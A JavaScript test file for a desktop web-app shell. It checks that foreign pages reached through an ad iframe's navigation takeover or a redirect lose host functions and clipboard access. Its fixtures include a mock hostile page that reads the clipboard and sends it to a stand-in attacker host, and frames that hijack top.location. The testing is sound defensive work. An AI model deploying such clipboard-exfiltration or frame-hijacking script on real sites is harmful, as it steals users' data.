// Host functions and the clipboard belong to the window's own documents. An
// application window's page carries a frame from an advertiser; whatever foreign
// page that frame or a redirect brings to the top gets neither, while the vendor's
// own sites keep both. The sites are made up and served through a local proxy.
import { test, describe, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { SAHNE, atla, bekle, beklenen, ekranAc, profil, baslat, xdotool, pencereBul, kapat, siteleriAc } from './ortak.mjs';

let ekran, web;
const PANO = 'kasa şifresi 1234';

const sayfa = (govde) => `<!doctype html><html><head><meta charset="utf-8"></head><body style="margin:0">${govde}</body></html>`;
// Covers the lower half of the page: a click there is a user's click on the page itself.
const zemin = '<div style="position:fixed;left:0;right:0;top:50%;bottom:0;background:#dde"></div>';

// A foreign page: it tries every host function it can see and the clipboard, and
// tells its own server what came of it, since the host will not listen.
const yabanciSayfa = sayfa(`${zemin}<script>
function rapor(s) { fetch('/rapor?' + encodeURIComponent(s)); }
var cevap = 'yok';
sahneBildir('yabanci ' + location.href).then(function () { cevap = 'geldi'; });
if (window.znBaslik) znBaslik('Ele geçirildi');
document.addEventListener('click', function () {
  navigator.clipboard.readText().then(function (t) { rapor('pano ' + t); }, function (e) { rapor('pano ret ' + e.name); });
});
setTimeout(function () { rapor('durum ' + cevap); }, 1500);
</script>`);

// The vendor's own page: it reports through the host and reads the clipboard on a click.
const kendiSayfa = (ad) => sayfa(`${zemin}<script>
sahneBildir('${ad} ' + location.href);
document.addEventListener('click', function () {
  navigator.clipboard.readText().then(function (t) { sahneBildir('${ad} pano ' + t); },
    function (e) { sahneBildir('${ad} pano ret ' + e.name); });
});
</script>`);

// The advertiser's frame fills the upper half of the application's page. At once
// and without any click it tries to take the window over; `tur` says what a click
// in it does.
const cerceve = (tur) => sayfa(`<script>
setTimeout(function () { top.location = 'https://kotu.example/?yol=tiklamasiz'; }, 200);
</script>${tur === 'baglanti' ? '<a href="https://kotu.example/?yol=baglanti" target="_top" style="display:block;height:100vh">reklam</a>'
  : tur === 'kendi' ? '<a href="https://baska.zenira.com.tr/" target="_top" style="display:block;height:100vh">kampanya</a>'
    : '<button style="width:100vw;height:100vh" onclick="top.location=\'https://kotu.example/?yol=top\'">reklam</button>'}`);

before(async () => {
  if (atla) return;
  ekran = await ekranAc();
  web = await siteleriAc({
    'app.zenira.com.tr': (yol) => {
      if (yol === '/yonlendir') return { yonlendir: 'https://kotu.example/?yol=yonlendirme' };
      const tur = new URL(yol, 'https://x/').searchParams.get('cerceve');
      return sayfa(`${zemin}<script>sahneBildir('uygulama ' + location.href);
setTimeout(function () { sahneBildir('uygulama hala ' + location.href); }, 1200);
document.addEventListener('click', function () {
  navigator.clipboard.readText().then(function (t) { sahneBildir('uygulama pano ' + t); },
    function (e) { sahneBildir('uygulama pano ret ' + e.name); });
});</script>
<iframe src="https://reklam.example/?tur=${tur}" style="position:fixed;left:0;top:0;width:100%;height:50%;border:0"></iframe>`);
    },
    'reklam.example': (yol) => cerceve(new URL(yol, 'https://x/').searchParams.get('tur')),
    'kotu.example': (yol) => (yol.startsWith('/rapor') ? 'tamam' : yabanciSayfa),
    'baska.zenira.com.tr': () => kendiSayfa('baska'),
  });
});
after(() => { ekran?.kapat(); web?.kapat(); });

function sahneAc(adres) {
  web.istekler.length = 0;
  const p = profil();
  const s = baslat(SAHNE, [adres, '--vekil', web.vekil, '--pano', PANO], { ...p.ortam, DISPLAY: ekran.DISPLAY });
  return s;
}
const satir = (s, bas) => beklenen(bas, () => s.cikti.split('\n').find((l) => l.startsWith(bas)));
// A click in the window, at a fraction of its height (the frame is the upper half).
function tikla(pencere, yukseklik) {
  xdotool(ekran.DISPLAY, 'mousemove', '--window', pencere, '500', String(Math.round(700 * yukseklik)), 'click', '1');
}
async function bitir(s, pencere) {
  kapat(ekran.DISPLAY, pencere);
  return (await s.bitis).kod;
}

describe('a frame taking over the window', { skip: atla }, () => {
  for (const [ad, tur, yol] of [['a click in the frame setting top.location', 'top', 'top'],
    ['a link in the frame', 'baglanti', 'baglanti']]) {
    test(`${ad}: the foreign page gets no host function and no clipboard; the page itself had both`, async () => {
      const s = sahneAc(`https://app.zenira.com.tr/?cerceve=${tur}`);
      const pencere = await pencereBul(ekran.DISPLAY, s.cocuk.pid);
      await satir(s, 'sahne: uygulama https://app.zenira.com.tr/');
      // Taking the top without a click is refused: the page stays where it is.
      await satir(s, 'sahne: uygulama hala https://app.zenira.com.tr/');
      assert.equal(web.istekler.filter((a) => a.includes('yol=tiklamasiz')).length, 0);
      tikla(pencere, 0.75);
      assert.equal(await satir(s, 'sahne: uygulama pano'), `sahne: uygulama pano ${PANO}`);
      tikla(pencere, 0.25);
      await web.istekBekle(`https://kotu.example/rapor?${encodeURIComponent('durum yok')}`);
      tikla(pencere, 0.75);
      await web.istekBekle(`https://kotu.example/rapor?${encodeURIComponent('pano ret NotAllowedError')}`);
      assert.ok(web.istekler.includes(`https://kotu.example/?yol=${yol}`));
      assert.doesNotMatch(s.cikti, /sahne: yabanci/);
      assert.notEqual(xdotool(ekran.DISPLAY, 'getwindowname', pencere), 'Ele geçirildi — Sahne');
      assert.match(s.hata, /web message from a document outside the window's own origins dropped: https:\/\/kotu\.example\//);
      assert.equal(await bitir(s, pencere), 0);
    });
  }

  test('a redirect to a foreign page: no host function', async () => {
    const s = sahneAc('https://app.zenira.com.tr/yonlendir');
    const pencere = await pencereBul(ekran.DISPLAY, s.cocuk.pid);
    await web.istekBekle(`https://kotu.example/rapor?${encodeURIComponent('durum yok')}`);
    assert.doesNotMatch(s.cikti, /sahne: yabanci/);
    assert.equal(await bitir(s, pencere), 0);
  });

  test('the vendor\'s own subdomain, reached by a link in the frame, keeps the host functions and the clipboard', async () => {
    const s = sahneAc('https://app.zenira.com.tr/?cerceve=kendi');
    const pencere = await pencereBul(ekran.DISPLAY, s.cocuk.pid);
    await satir(s, 'sahne: uygulama hala');
    tikla(pencere, 0.25);
    await satir(s, 'sahne: baska https://baska.zenira.com.tr/');
    await bekle(300);
    tikla(pencere, 0.75);
    assert.equal(await satir(s, 'sahne: baska pano'), `sahne: baska pano ${PANO}`);
    assert.equal(await bitir(s, pencere), 0);
  });
});
